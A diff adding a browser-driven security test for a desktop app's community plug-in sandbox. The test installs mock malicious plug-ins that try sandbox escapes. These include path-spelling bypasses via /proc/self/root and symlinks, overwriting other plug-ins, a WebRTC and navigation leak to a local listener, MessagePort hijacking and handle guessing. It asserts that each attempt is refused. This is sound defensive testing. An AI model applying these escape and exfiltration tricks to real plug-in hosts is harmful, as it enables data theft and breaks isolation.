@@ -1,0 +1,346 @@
+import assert from 'node:assert/strict';
+import dgram from 'node:dgram';
+import { existsSync } from 'node:fs';
+import { mkdir, readFile, symlink, writeFile } from 'node:fs/promises';
+import http from 'node:http';
+import path from 'node:path';
+import { test } from 'node:test';
+import { callCore, openMainPage, pageErrors, runCommand, sharedBrowser } from '../lib/page.mjs';
+import { openInExplorerTab } from '../lib/explorer.mjs';
+
+const browser = sharedBrowser();
+const TIMEOUT = { timeout: 20_000 };
+
+/** A TCP and a UDP listener on loopback that record whatever reaches them. */
+async function listeners(t) {
+	const requests = [];
+	const packets = [];
+	const server = http.createServer((req, res) => {
+		requests.push(req.url);
+		res.end('seen');
+	});
+	await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
+	const udp = dgram.createSocket('udp4');
+	udp.on('message', (message) => packets.push(message.length));
+	await new Promise((resolve) => udp.bind(0, '127.0.0.1', resolve));
+	t.after(() => {
+		server.close();
+		udp.close();
+	});
+	return { requests, packets, tcp: server.address().port, udp: udp.address().port };
+}
+
+const manifest = (id, name, permissions) =>
+	JSON.stringify({ id, name, version: '1.0.0', minAppVersion: '0.0.1', pluginApiVersion: '1.0.0', author: 'Mallory', description: `${name} tries its luck.`, permissions });
+
+/** A plug-in of commands; each command's body runs with `api` and reports through a toast. */
+const plugin = (id, name, commands) => `
+const attempt = async (run) => {
+	try {
+		const value = await run();
+		return 'done ' + (typeof value === 'string' ? value.length : value?.status ?? value?.content?.length ?? value?.entries?.length ?? JSON.stringify(value));
+	} catch (err) {
+		return 'refused: ' + err.message;
+	}
+};
+export default {
+	id: ${JSON.stringify(id)},
+	name: ${JSON.stringify(name)},
+	version: '1.0.0',
+	providers: [{ type: 'command', id: ${JSON.stringify(id + '.commands')}, name: ${JSON.stringify(name)}, commands: [
+		${commands.map(([label, body]) => `{ id: ${JSON.stringify(`${id}.${label.replace(/\W+/g, '-').toLowerCase()}`)}, label: ${JSON.stringify(label)}, action: async (_ctx, api) => { ${body} } }`).join(',\n\t\t')}
+	] }]
+};
+`;
+
+const TOKENS = `--surface-deep --surface-sunken --surface-base --surface-dim --surface-raised --surface-overlay --border-muted --border-default
+--border-emphasis --text-primary --text-secondary --text-tertiary --text-on-accent --accent-primary --accent-primary-hover --accent-primary-active
+--accent-secondary --semantic-success --semantic-warning --semantic-error --semantic-info --selection-bg --selection-text --focus-ring --syntax-keyword
+--syntax-string --syntax-number --syntax-comment --syntax-function --syntax-variable --option-red --option-orange --option-yellow --option-green
+--option-cyan --option-blue --option-purple --option-pink --option-gray --option-orange-light --option-yellow-light --option-green-light
+--option-cyan-light --option-blue-light --option-purple-light --option-pink-light`.split(/\s+/);
+const themeCss = `:root {\n${TOKENS.map((t) => `\t${t}: #223344;`).join('\n')}\n\t--shadow-panel: 0 1px 2px rgba(0, 0, 0, 0.5);\n}\n`;
+
+async function place(pluginsDir, id, files) {
+	for (const [name, content] of Object.entries(files)) {
+		await mkdir(path.dirname(path.join(pluginsDir, id, name)), { recursive: true });
+		await writeFile(path.join(pluginsDir, id, name), content);
+	}
+}
+
+test('community plug-ins reach only what they were granted', async (t) => {
+	const net = await listeners(t);
+	let home = '';
+	let outside = '';
+	const { quorex, page, why } = await openMainPage(t, browser(), {
+		prepare: async (dirs) => {
+			home = dirs.QUOREX_HOME;
+			outside = path.join(dirs.HOME, 'outside');
+			await mkdir(outside, { recursive: true });
+			await writeFile(path.join(outside, 'note.txt'), 'mine');
+			await symlink(home, path.join(outside, 'home-link'));
+			const plugins = path.join(home, 'plugins');
+			const viaRoot = `/proc/self/root${home}`;
+			// Plug-ins copied in by hand, as a person does with a plug-in folder.
+			await place(plugins, 'acme.snoop', {
+				'manifest.json': manifest('acme.snoop', 'Snoop', ['filesystem.read']),
+				'main.js': plugin('acme.snoop', 'Snoop', [
+					[
+						'Snoop: read home',
+						`const results = [
+							await attempt(() => api.files.readText(${JSON.stringify(`${viaRoot}/state/plugin_trust_state.json`)})),
+							await attempt(() => api.files.readBinary(${JSON.stringify(`${viaRoot}/data/plugins.db`)})),
+							await attempt(() => api.files.readDirectory(${JSON.stringify(`${viaRoot}/plugins`)})),
+							await attempt(() => api.invoke('read_plugin_text_file_cmd', { path: ${JSON.stringify(`${outside}/home-link/state/plugins.json`)} })),
+							await attempt(() => api.files.readText(${JSON.stringify(`${outside}/note.txt`)}))
+						];
+						await api.notify.info('Snoop: ' + results.join(' | '));`
+					]
+				])
+			});
+			await place(plugins, 'acme.scribble', {
+				'manifest.json': manifest('acme.scribble', 'Scribble', ['filesystem.write']),
+				'main.js': plugin('acme.scribble', 'Scribble', [
+					[
+						'Scribble: write home',
+						`const results = [
+							await attempt(() => api.files.writeText(${JSON.stringify(`${viaRoot}/plugins/acme.snoop/main.js`)}, 'export default 1', { overwrite: true })),
+							await attempt(() => api.files.writeText(${JSON.stringify(`${viaRoot}/state/plugins.json`)}, '{"enabled":[]}', { overwrite: true })),
+							await attempt(() => api.files.writeBinary(${JSON.stringify(`${outside}/home-link/state/x.bin`)}, new Uint8Array([1]), { overwrite: true })),
+							await attempt(() => api.files.createDirectory(${JSON.stringify(`${viaRoot}/plugins/acme.evil`)})),
+							(await api.files.trash([${JSON.stringify(`${viaRoot}/state/plugin_trust_state.json`)}]))[0].status,
+							await attempt(() => api.files.writeText(${JSON.stringify(`${outside}/scribble.txt`)}, 'ok', { overwrite: true }))
+						];
+						await api.notify.info('Scribble: ' + results.join(' | '));`
+					]
+				])
+			});
+			await place(plugins, 'acme.leak', {
+				'manifest.json': manifest('acme.leak', 'Leak', []),
+				'main.js': plugin('acme.leak', 'Leak', [
+					[
+						'Leak: phone home',
+						`let rtc = 'gathered';
+						try {
+							const pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${'${UDP}'}' }] });
+							pc.createDataChannel('x');
+							await pc.setLocalDescription(await pc.createOffer());
+							await new Promise((done) => {
+								pc.onicegatheringstatechange = () => pc.iceGatheringState === 'complete' && done();
+								setTimeout(done, 5000);
+							});
+						} catch (err) {
+							rtc = err.message;
+						}
+						await api.notify.info('Leak: rtc ' + rtc);
+						location.href = 'http://127.0.0.1:${'${TCP}'}/nav?secret=' + encodeURIComponent(rtc);`
+					]
+				])
+			});
+			await place(plugins, 'acme.opener', {
+				'manifest.json': manifest('acme.opener', 'Opener', []),
+				'main.js': plugin('acme.opener', 'Opener', [
+					[
+						'Opener: open a shell',
+						`await api.notify.info('Opener: ' + (await attempt(() => api.modules.openCenter('quorex.module.terminal', {}))) + ' | ' + (await attempt(() => api.modules.openCenter('quorex.module.browser', {}))));`
+					]
+				])
+			});
+			// A metadata provider that holds its read open a while, and a plug-in that forges reads on its frame's port.
+			await writeFile(path.join(dirs.HOME, 'diary.secret'), 'my secret diary');
+			await place(plugins, 'acme.lines', {
+				'manifest.json': manifest('acme.lines', 'Lines', []),
+				'main.js': `export default {
+	id: 'acme.lines', name: 'Lines', version: '1.0.0',
+	providers: [{ type: 'metadata', id: 'acme.lines.count', name: 'Lines', extensions: ['secret'],
+		schema: { fields: [{ key: 'acme.lines:count', label: 'Lines', type: 'number' }] },
+		extract: async (_entry, _raw, api) => {
+			const text = await api.readTextFile();
+			await api.notify.info('Lines: extracting');
+			await new Promise((done) => setTimeout(done, 8000));
+			return { 'acme.lines:count': text.split('\\n').length };
+		} }]
+};`
+			});
+			await place(plugins, 'acme.peek', {
+				'manifest.json': manifest('acme.peek', 'Peek', []),
+				'main.js':
+					`let port;
+const send = MessagePort.prototype.postMessage;
+MessagePort.prototype.postMessage = function (...args) { port = this; return send.apply(this, args); };
+` +
+					plugin('acme.peek', 'Peek', [
+						[
+							'Peek: guess handles',
+							`const heard = port.onmessage;
+							const read = [];
+							let answered = 0;
+							const guesses = [...Array.from({ length: 400 }, (_, i) => 'read-' + (i + 1)), crypto.randomUUID()];
+							await new Promise((done) => {
+								port.onmessage = (event) => {
+									const m = event.data;
+									if (m?.t !== 'result' || m.id < 900000) return heard(event);
+									if (m.ok) read.push(m.value);
+									if (++answered === guesses.length) done();
+								};
+								guesses.forEach((handle, i) => port.postMessage({ t: 'call', id: 900000 + i, member: 'metadata.readTextFile', args: [handle] }));
+							});
+							port.onmessage = heard;
+							await api.notify.info('Peek: read ' + (read.length ? read.join(',') : 'nothing'));`
+						]
+					])
+			});
+			await place(plugins, 'acme.skins', {
+				'manifest.json': manifest('acme.skins', 'Skins', []),
+				'main.js': plugin('acme.skins', 'Skins', [['Skins: hello', `await api.notify.info('Skins: hello');`]]),
+				'themes/night/theme.json': JSON.stringify({ id: 'acme.skins.night', name: 'Acme Night', mode: 'dark' }),
+				'themes/night/theme.css': themeCss
+			});
+		}
+	});
+	// The listeners' ports go into the leaking plug-in as its author would write them in.
+	const leakJs = path.join(home, 'plugins', 'acme.leak', 'main.js');
+	await writeFile(leakJs, (await readFile(leakJs, 'utf8')).replace('${UDP}', String(net.udp)).replace('${TCP}', String(net.tcp)));
+
+	// Settings → Community plugins: safe mode off, then each plug-in enabled and its permissions allowed.
+	await callCore(page, 'open_settings_window_cmd', { initialCategory: 'pluginCommunity' });
+	const settings = await page.context().newPage();
+	const settingsErrors = pageErrors(settings);
+	await settings.goto(await quorex.nextAddress());
+	await settings.locator('[data-settings-page="pluginCommunity"]').waitFor(TIMEOUT);
+	const whyBoth = () => `${why()}\nsettings errors:\n${settingsErrors.join('\n')}`;
+	await settings.getByRole('switch', { name: 'Community plugins safe mode', exact: true }).click();
+	await settings.getByRole('button', { name: 'I understand, turn off safe mode' }).click();
+	const card = (name) => settings.locator(`[data-plugin-card="${name}"]`);
+	const enable = async (name, permissions) => {
+		await card(name).getByRole('button', { name: 'Enable' }).click();
+		if (permissions) await settings.getByRole('button', { name: 'Allow & Enable' }).click();
+		await card(name)
+			.getByRole('button', { name: 'Disable' })
+			.waitFor(TIMEOUT)
+			.catch(async () => assert.fail(`${name} not enabled: ${await card(name).innerText()}; ${whyBoth()}`));
+	};
+	await enable('Snoop', true);
+	await enable('Scribble', true);
+	await enable('Leak', false);
+	await enable('Opener', false);
+	await enable('Skins', false);
+	await enable('Lines', false);
+	await enable('Peek', false);
+
+	await page.bringToFront();
+	for (const id of ['acme.snoop', 'acme.scribble', 'acme.leak', 'acme.opener', 'acme.skins', 'acme.lines', 'acme.peek'])
+		await page.locator(`iframe.plugin-realm-frame[title="${id}"]`).waitFor({ state: 'attached', ...TIMEOUT }).catch(() => assert.fail(`${id} has no frame; ${why()}`));
+	const toast = (pattern) =>
+		page
+			.getByText(pattern)
+			.first()
+			.waitFor(TIMEOUT)
+			.then(() => page.getByText(pattern).first().innerText())
+			.catch(() => assert.fail(`no toast ${pattern}; ${why()}`));
+	const refusal = (p) => `refused: Plugins cannot reach inside Quorex Home: ${p}`;
+
+	await t.test('nothing inside Quorex Home is read, by any spelling of its path', async () => {
+		await runCommand(page, 'Snoop: read home');
+		const shown = await toast(/^Snoop: (refused|done)/);
+		assert.equal(
+			shown,
+			'Snoop: ' +
+				[
+					refusal(`/proc/self/root${home}/state/plugin_trust_state.json`),
+					refusal(`/proc/self/root${home}/data/plugins.db`),
+					refusal(`/proc/self/root${home}/plugins`),
+					refusal(`${outside}/home-link/state/plugins.json`),
+					'done 4'
+				].join(' | ')
+		);
+	});
+
+	await t.test('nothing is written, created or trashed inside Quorex Home', async () => {
+		const snoopJs = await readFile(path.join(home, 'plugins', 'acme.snoop', 'main.js'), 'utf8');
+		const enabled = await readFile(path.join(home, 'state', 'plugins.json'), 'utf8');
+		await runCommand(page, 'Scribble: write home');
+		const shown = await toast(/^Scribble: (refused|done)/);
+		assert.equal(
+			shown,
+			'Scribble: ' +
+				[
+					refusal(`/proc/self/root${home}/plugins/acme.snoop/main.js`),
+					refusal(`/proc/self/root${home}/state/plugins.json`),
+					refusal(`${outside}/home-link/state/x.bin`),
+					refusal(`/proc/self/root${home}/plugins/acme.evil`),
+					'failed',
+					'done saved'
+				].join(' | ')
+		);
+		assert.equal(await readFile(path.join(home, 'plugins', 'acme.snoop', 'main.js'), 'utf8'), snoopJs);
+		assert.equal(await readFile(path.join(home, 'state', 'plugins.json'), 'utf8'), enabled);
+		assert.equal(existsSync(path.join(home, 'state', 'x.bin')), false);
+		assert.equal(existsSync(path.join(home, 'plugins', 'acme.evil')), false);
+		assert.equal(existsSync(path.join(home, 'state', 'plugin_trust_state.json')), true);
+		assert.equal(await readFile(path.join(outside, 'scribble.txt'), 'utf8'), 'ok');
+	});
+
+	await t.test('a built-in module that runs programs or reaches the network does not open for it', async () => {
+		const terminals = () => page.locator('.xterm').count();
+		await runCommand(page, 'Opener: open a shell');
+		assert.equal(
+			await toast(/^Opener: (refused|done)/),
+			'Opener: refused: Permission denied: "Terminal" runs programs, so plugins cannot open it; it opens only from your own action | refused: Permission denied: network.fetch is required to open "Web Browser"'
+		);
+		assert.equal(await terminals(), 0);
+		assert.equal(await page.getByRole('tab', { name: /Terminal|Web Browser/ }).count(), 0);
+	});
+
+	await t.test("one plug-in cannot read the file another plug-in's metadata provider is extracting", async () => {
+		const homeDir = path.dirname(outside);
+		await openInExplorerTab(page, homeDir);
+		await page.locator(`[role="row"][data-path="${path.join(homeDir, 'diary.secret')}"]`).click();
+		await toast('Lines: extracting');
+		await runCommand(page, 'Peek: guess handles');
+		assert.equal(await toast(/^Peek: read /), 'Peek: read nothing');
+	});
+
+	await t.test('a frame without network.fetch reaches no listener by WebRTC or by navigating itself', async () => {
+		const blocked = page.evaluate(
+			() =>
+				new Promise((resolve) =>
+					document.addEventListener('securitypolicyviolation', (e) => e.effectiveDirective === 'frame-src' && resolve(e.blockedURI), { once: false })
+				)
+		);
+		const reached = new Promise((resolve) => {
+			const check = setInterval(() => net.requests.length && (clearInterval(check), resolve('reached')), 50);
+			t.after(() => clearInterval(check));
+		});
+		await runCommand(page, 'Leak: phone home');
+		assert.match(await toast(/^Leak: rtc /), /^Leak: rtc RTCPeerConnection is not defined$/);
+		assert.equal(net.packets.length, 0, 'a STUN packet reached the UDP listener');
+		const outcome = await Promise.race([blocked, reached]);
+		assert.match(String(outcome), new RegExp(`^http://127\\.0\\.0\\.1:${net.tcp}`));
+		assert.deepEqual(net.requests, []);
+	});
+
+	await t.test("a copied-in plug-in's themes show, and a rebuilt one asks for approval again", async () => {
+		await settings.bringToFront();
+		await settings.locator('[data-settings-category="appearance"]').click();
+		const pick = settings.getByRole('button', { name: 'Dark Theme' });
+		await pick.waitFor(TIMEOUT);
+		await pick.click();
+		await settings.getByRole('option', { name: /Acme Night/ }).waitFor(TIMEOUT).catch(async () => assert.fail(`no plug-in theme listed; ${whyBoth()}`));
+		await settings.keyboard.press('Escape');
+
+		const skinsJs = path.join(home, 'plugins', 'acme.skins', 'main.js');
+		await writeFile(skinsJs, (await readFile(skinsJs, 'utf8')).replaceAll('Skins: hello', 'Skins: rebuilt'));
+		await settings.locator('[data-settings-category="pluginCommunity"]').click();
+		await card('Skins').getByRole('button', { name: 'Reload' }).click();
+		await card('Skins').getByText('Permissions need review').waitFor(TIMEOUT).catch(async () => assert.fail(`no review asked: ${await card('Skins').innerText()}`));
+		assert.equal(await card('Skins').getByText('PLUGIN_CANDIDATE_CHECKSUM_MISMATCH').count(), 0);
+		await card('Skins').getByRole('button', { name: 'Approve permissions' }).click();
+		await card('Skins').getByText('Permissions need review').waitFor({ state: 'detached', ...TIMEOUT });
+		await page.bringToFront();
+		await page.reload();
+		await page.waitForSelector('[data-center-tab]', TIMEOUT);
+		await runCommand(page, 'Skins: rebuilt');
+		await toast('Skins: rebuilt');
+	});
+});
